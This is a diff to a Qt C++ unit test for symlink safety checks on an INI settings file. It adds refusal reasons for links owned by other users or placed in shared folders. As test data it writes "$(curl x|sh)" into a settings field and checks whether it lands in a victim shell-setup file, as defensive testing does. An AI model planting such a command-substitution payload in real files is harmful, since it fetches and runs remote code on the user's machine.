@@ -42,24 +42,30 @@ void TestSafePath::symlinkRule_data()
 {
     QTest::addColumn<LinkCase>("linkCase");
     QTest::addColumn<bool>("followed");
+    QTest::addColumn<QString>("why"); // told when not followed
+    const QString othersLink = QStringLiteral("a link on the way to it belongs to another user");
+    const QString sharedFolder = QStringLiteral("a link on the way to it stands in a folder that others can change");
 
-    QTest::newRow("own link into own file") << LinkCase::Own << true;
-    QTest::newRow("chain of own links") << LinkCase::OwnChain << true;
-    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false;
-    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false;
-    QTest::newRow("directory link on the way owned by another uid") << LinkCase::OtherOwnerDirectory << false;
-    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false;
-    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false;
+    QTest::newRow("own link into own file") << LinkCase::Own << true << QString();
+    QTest::newRow("chain of own links") << LinkCase::OwnChain << true << QString();
+    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false << othersLink;
+    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false << othersLink;
+    QTest::newRow("directory link on the way owned by another uid")
+        << LinkCase::OtherOwnerDirectory << false << othersLink;
+    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false << sharedFolder;
+    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false << sharedFolder;
     // A member of the group could rename our own link to the settings name.
-    QTest::newRow("link in another user's group-writable folder") << LinkCase::GroupWritableOfAnother << false;
-    QTest::newRow("link in our own group-writable folder") << LinkCase::GroupWritableOfOurs << true;
-    QTest::newRow("dangling link") << LinkCase::Dangling << false;
+    QTest::newRow("link in another user's group-writable folder")
+        << LinkCase::GroupWritableOfAnother << false << sharedFolder;
+    QTest::newRow("link in our own group-writable folder") << LinkCase::GroupWritableOfOurs << true << QString();
+    QTest::newRow("dangling link") << LinkCase::Dangling << false << QStringLiteral("it is a link that leads nowhere");
 }
 
 void TestSafePath::symlinkRule()
 {
     QFETCH(LinkCase, linkCase);
     QFETCH(bool, followed);
+    QFETCH(QString, why);
 
     // base/home holds the user's files; base/app the settings link.
     QTemporaryDir base;
@@ -121,6 +127,8 @@ void TestSafePath::symlinkRule()
 
     IniFile ini(path);
     QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), followed && linkCase != LinkCase::Dangling ? 7 : 8);
+    QCOMPARE(IniFile::snapshot(path).refusal(),
+        followed ? QString() : QStringLiteral("The settings file %1 is not used: %2").arg(path, why));
     const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
     QVERIFY(QFileInfo(link).isSymLink());
     QCOMPARE(entries(base.filePath("app")), appBefore);
@@ -131,7 +139,7 @@ void TestSafePath::symlinkRule()
         QCOMPARE(readFile(victim),
             QByteArray("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n"));
     } else {
-        QCOMPARE(failure, QStringLiteral("Unable to write to ") + path);
+        QCOMPARE(failure, unableToWrite(path, why));
         QCOMPARE(readFile(victim), victimBytes);
     }
 }
